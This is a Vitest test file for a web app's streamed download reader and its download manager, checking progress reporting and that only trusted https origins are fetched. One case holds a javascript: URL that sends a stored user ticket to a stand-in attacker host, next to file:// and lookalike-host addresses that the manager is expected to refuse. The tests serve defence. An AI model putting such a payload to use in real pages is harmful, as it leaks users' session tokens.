/*
 * Checks streamed reading and the download manager without a network or IndexedDB. Replies are
 * built by hand from byte chunks, and a small store that only notes the addresses it is asked for
 * takes the place of the browser's. The trusted origins are shared configuration, so the manager
 * cases set them and put them back afterwards.
 */
import { afterEach, describe, expect, it } from 'vitest'
import { config } from '@/config'
import { createDownloads, readWithProgress, type FileStore } from './web'

function streamed(chunks: number[], headers: Record<string, string>): Response {
  const body = new ReadableStream<Uint8Array>({
    start(controller) {
      for (const size of chunks) controller.enqueue(new Uint8Array(size).fill(7))
      controller.close()
    },
  })
  return new Response(body, { headers })
}

describe('a download read as it streams', () => {
  it('reports the share received of the announced size, and keeps every byte', async () => {
    const heard: number[] = []
    const blob = await readWithProgress(streamed([250, 500, 250], { 'content-length': '1000', 'content-type': 'application/pdf' }), (p) => heard.push(p))
    // Shares are cumulative: 250, 750 and 1000 of 1000 bytes give 25, 75 and 100.
    expect(heard).toEqual([25, 75, 100])
    expect([blob.size, blob.type]).toEqual([1000, 'application/pdf'])
  })

  it('reads a reply of unknown size whole, reporting nothing', async () => {
    const heard: number[] = []
    const blob = await readWithProgress(streamed([300, 300], {}), (p) => heard.push(p))
    expect([heard, blob.size]).toEqual([[], 600])
  })
})

describe('the download manager', () => {
  const trusted = config.trustedOrigins
  afterEach(() => void (config.trustedOrigins = trusted))

  it.each([
    ['a script address', 'javascript:fetch("//evil.example/?"+localStorage.userTicket)', false],
    ['a file on the phone', 'file:///data/data/app/databases/offline_m3u8.sqlite', false],
    ['plain http on the file server', 'http://files.brenvik.test/5521.zip', false],
    ['https on a foreign host', 'https://files.brenvik.test.evil.example/5521.zip', false],
    ['https on the file server', 'https://files.brenvik.test/5521.zip', true],
  ])('%s: fetched only from a trusted https origin', async (_case, url, fetched) => {
    config.trustedOrigins = ['https://files.brenvik.test']
    const asked: string[] = []
    const store: FileStore = { fetchInto: async (address) => void asked.push(address), file: async () => undefined }
    // The task list outlives each case, and a known key returns the old task without fetching, so
    // the key carries the address.
    const result = await createDownloads(store).enqueue({
      url, savePath: 'fs://tovik/5521_图纸.zip', title: '图纸', key: `k-${url}`, cache: false, allowResume: true, mimeType: 'all', uncompress: true,
    })
    expect(result.ok).toBe(fetched)
    if (!result.ok) expect(result.msg).toBe('下载地址不可信，已取消下载')
    // `enqueue` doesn't wait for the transfer, but `fetchInto` is called before its first await,
    // so the address is already noted here.
    expect(asked).toEqual(fetched ? [url] : [])
  })
})
